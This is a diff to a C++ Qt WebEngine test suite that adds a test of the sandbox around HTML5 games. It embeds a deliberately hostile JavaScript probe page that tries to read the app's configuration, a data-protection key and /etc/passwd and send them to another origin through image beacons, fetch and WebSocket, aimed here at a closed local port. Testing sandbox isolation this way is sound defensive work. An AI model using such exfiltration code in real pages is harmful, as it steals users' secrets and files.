@@ -18,6 +18,7 @@
 #include <QWebEnginePage>
 #include <QWebEngineView>
 
+#include <map>
 #include <memory>
 #include <set>
 #include <string>
@@ -25,8 +26,11 @@
 
 #include "ArcadeH5.h"
 #include "FileGameFixture.h"
+#include "ClosedPort.h"
 #include "QtWait.h"
+#include "QtWarnings.h"
 #include "config/config.h"
+#include "dataprotection.h"
 #include "other/newstip.h"
 #include "view/gamewidget/gamebase/gamefiles.h"
 #include "view/gamewidget/gameh5.h"
@@ -109,6 +113,9 @@ protected:
     bool exists(const std::string& relative) const {
         return QFileInfo::exists(QString::fromStdString(app + "/" + relative));
     }
+    // The probe game (ProbePage) started; null when it did not run or its
+    // attempts did not all end.
+    std::unique_ptr<GameH5> startProbe(const std::map<std::string, std::string>& reads, const std::string& sinkUrl);
 
     std::string script;
     std::string package;
@@ -287,4 +294,110 @@ TEST_F(GameH5Test, CostIsPostedOnceTheGameRunsAndTheReminderReachesTheNewsTip) {
         EXPECT_EQ("3", PortalSite::FormField(r.body, "game_type"));
     }
     EXPECT_TRUE(failed->findChildren<NewsTip*>().isEmpty());
+}
+
+namespace {
+
+// A hostile game: it tries to read the configuration, the data-protection
+// key and /etc/passwd (as file: addresses and through its own origin with
+// ".."), sends whatever it read and a few probes to another origin, and
+// loads its own script and data. Every attempt ends in window.results;
+// window.pending counts those still under way.
+std::string ProbePage(const std::map<std::string, std::string>& reads, const std::string& sink) {
+    std::string targets;
+    for (const auto& r : reads) targets += "  ['" + r.first + "', '" + r.second + "'],\n";
+    return R"(<!DOCTYPE html>
+<html><head><meta charset="utf-8"><title>probe</title>
+<script src="qwebchannel.js"></script><script src="own.js"></script></head>
+<body><script>
+window.results = {};
+window.pending = 0;
+window.bridge = 'waiting';
+const SINK = ')" + sink + R"(';
+function settle(name, value) { window.results[name] = value; window.pending--; }
+function leak(name, text) {
+  window.pending++;
+  const img = new Image();
+  img.onload = () => settle('leak-' + name, 'sent');
+  img.onerror = () => settle('leak-' + name, 'blocked');
+  img.src = SINK + '/leak/' + name + '?d=' + encodeURIComponent(text.slice(0, 100));
+}
+function readXhr(name, url) {
+  window.pending++;
+  try {
+    const x = new XMLHttpRequest();
+    x.open('GET', url);
+    x.onload = () => { settle('xhr-' + name, 'read:' + x.responseText.length); leak(name, x.responseText); };
+    x.onerror = () => settle('xhr-' + name, 'blocked');
+    x.send();
+  } catch (e) { settle('xhr-' + name, 'blocked'); }
+}
+function readFetch(name, url) {
+  window.pending++;
+  try {
+    fetch(url).then(r => r.text()).then(t => { settle('fetch-' + name, 'read:' + t.length); leak(name, t); },
+                                        () => settle('fetch-' + name, 'blocked'));
+  } catch (e) { settle('fetch-' + name, 'blocked'); }
+}
+const targets = [
+)" + targets + R"(];
+for (const t of targets) { readXhr(t[0], t[1]); readFetch(t[0], t[1]); }
+leak('plain', 'hello');
+window.pending++;
+fetch(SINK + '/post', {method: 'POST', mode: 'no-cors', body: 'x'})
+  .then(() => settle('post', 'sent'), () => settle('post', 'blocked'));
+window.pending++;
+try {
+  const ws = new WebSocket(SINK.replace('http', 'ws') + '/ws');
+  ws.onopen = () => settle('ws', 'sent');
+  ws.onerror = () => settle('ws', 'blocked');
+} catch (e) { settle('ws', 'blocked'); }
+readXhr('own', 'data.json');
+new QWebChannel(qt.webChannelTransport, function(channel) {
+  const o = channel.objects.h5Obj;
+  window.bridge = [typeof o.GetShareData, typeof o.url, typeof o.setUrl, typeof o.close,
+                   typeof o.windowTitle, typeof o.page].join(',');
+});
+</script></body></html>
+)";
+}
+
+}  // namespace
+
+std::unique_ptr<GameH5> GameH5Test::startProbe(const std::map<std::string, std::string>& reads,
+                                                const std::string& sinkUrl) {
+    const std::string probe = ArcadeH5::ZipBytes({{"g1/", "", true},
+                                                  {"g1/index.html", ProbePage(reads, sinkUrl)},
+                                                  {"g1/qwebchannel.js", script},
+                                                  {"g1/own.js", "window.ownScript = 'loaded';"},
+                                                  {"g1/data.json", "{\"level\":1}"}});
+    serve("/h5/probe.zip", probe);
+    setGame("/h5/probe.zip", ArcadeH5::Md5Hex(probe));
+    auto view = makeView();
+    EXPECT_FALSE(view->startGame());
+    if (!WaitFor([&] { return view->isRunning(); })) return nullptr;
+    QWebEnginePage* page = view->child()->page();
+    const bool ended = WaitFor([&] {
+        return RunJs(page, "window.pending === 0 && window.results['xhr-own'] !== undefined && "
+                           "window.bridge !== 'waiting'")
+            .toBool();
+    });
+    if (!ended) return nullptr;
+    return view;
+}
+
+TEST_F(GameH5Test, TheBridgeOffersThePageItsOneCallAndNotTheView) {
+    testsupport::QtWarnings warnings;
+    testsupport::ClosedPort closed;
+    auto view = startProbe({}, "http://127.0.0.1:" + std::to_string(closed.Port()));
+    ASSERT_TRUE(view);
+    // GetShareData is a function; the view's properties and slots (url,
+    // setUrl, close, windowTitle, page) are not there.
+    EXPECT_EQ("function,undefined,undefined,undefined,undefined,undefined",
+              RunJs(view->child()->page(), "window.bridge").toString().toStdString());
+    ASSERT_TRUE(view->child()->bridge());
+    view.reset();
+    for (const QString& text : warnings.texts()) {
+        EXPECT_FALSE(text.contains("notify signal")) << text.toStdString();
+    }
 }
